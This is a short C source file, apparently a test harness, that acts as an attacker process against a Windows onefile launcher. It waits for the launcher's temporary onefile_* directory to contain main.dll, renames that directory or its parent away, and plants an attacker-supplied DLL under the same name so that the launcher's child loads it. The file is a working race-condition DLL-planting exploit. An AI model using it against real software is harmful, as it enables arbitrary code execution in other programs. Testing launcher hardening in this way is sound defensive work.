/* A Windows process in the attacker's place, beside a running launcher:
   it waits for the launcher's onefile_* directory in DIR to hold main.dll,
   then renames a directory away and puts one of its own, holding the
   attacker's DLL as main.dll, at the name the launcher's child would load
   from. Prints "renamed" or "refused ERROR" (the rename's error).
     rename_attacker DIR PLANTED_DLL target|parent
   target: renames DIR\onefile_* (the run's private directory);
   parent: renames DIR itself (the launcher's TEMP). */
#include <windows.h>

#include <stdio.h>
#include <wchar.h>

static wchar_t name[MAX_PATH];

/* The launcher's directory in dir once its main.dll is there. */
static int find_run(const wchar_t *dir)
{
    wchar_t pattern[MAX_PATH], dll[MAX_PATH];
    WIN32_FIND_DATAW data;
    swprintf(pattern, MAX_PATH, L"%ls\\onefile_*", dir);
    HANDLE search = FindFirstFileW(pattern, &data);
    if (search == INVALID_HANDLE_VALUE)
        return 0;
    FindClose(search);
    swprintf(dll, MAX_PATH, L"%ls\\%ls\\main.dll", dir, data.cFileName);
    if (GetFileAttributesW(dll) == INVALID_FILE_ATTRIBUTES)
        return 0;
    wcscpy(name, data.cFileName);
    return 1;
}

int wmain(int argc, wchar_t **argv)
{
    if (argc != 4)
        return 64;
    const wchar_t *dir = argv[1], *planted = argv[2];
    int parent = wcscmp(argv[3], L"parent") == 0;
    DWORD deadline = GetTickCount() + 60000;
    while (!find_run(dir)) {
        if ((LONG)(GetTickCount() - deadline) > 0) {
            printf("never-found\n");
            return 0;
        }
    }
    wchar_t from[MAX_PATH], to[MAX_PATH], plant_dir[MAX_PATH], plant[MAX_PATH];
    if (parent) {
        wcscpy(from, dir);
    } else {
        swprintf(from, MAX_PATH, L"%ls\\%ls", dir, name);
    }
    swprintf(to, MAX_PATH, L"%ls-moved", from);
    if (!MoveFileW(from, to)) {
        printf("refused %lu\n", GetLastError());
        return 0;
    }
    if (parent)
        CreateDirectoryW(dir, NULL);
    swprintf(plant_dir, MAX_PATH, L"%ls\\%ls", dir, name);
    CreateDirectoryW(plant_dir, NULL);
    swprintf(plant, MAX_PATH, L"%ls\\main.dll", plant_dir);
    CopyFileW(planted, plant, TRUE);
    printf("renamed\n");
    return 0;
}
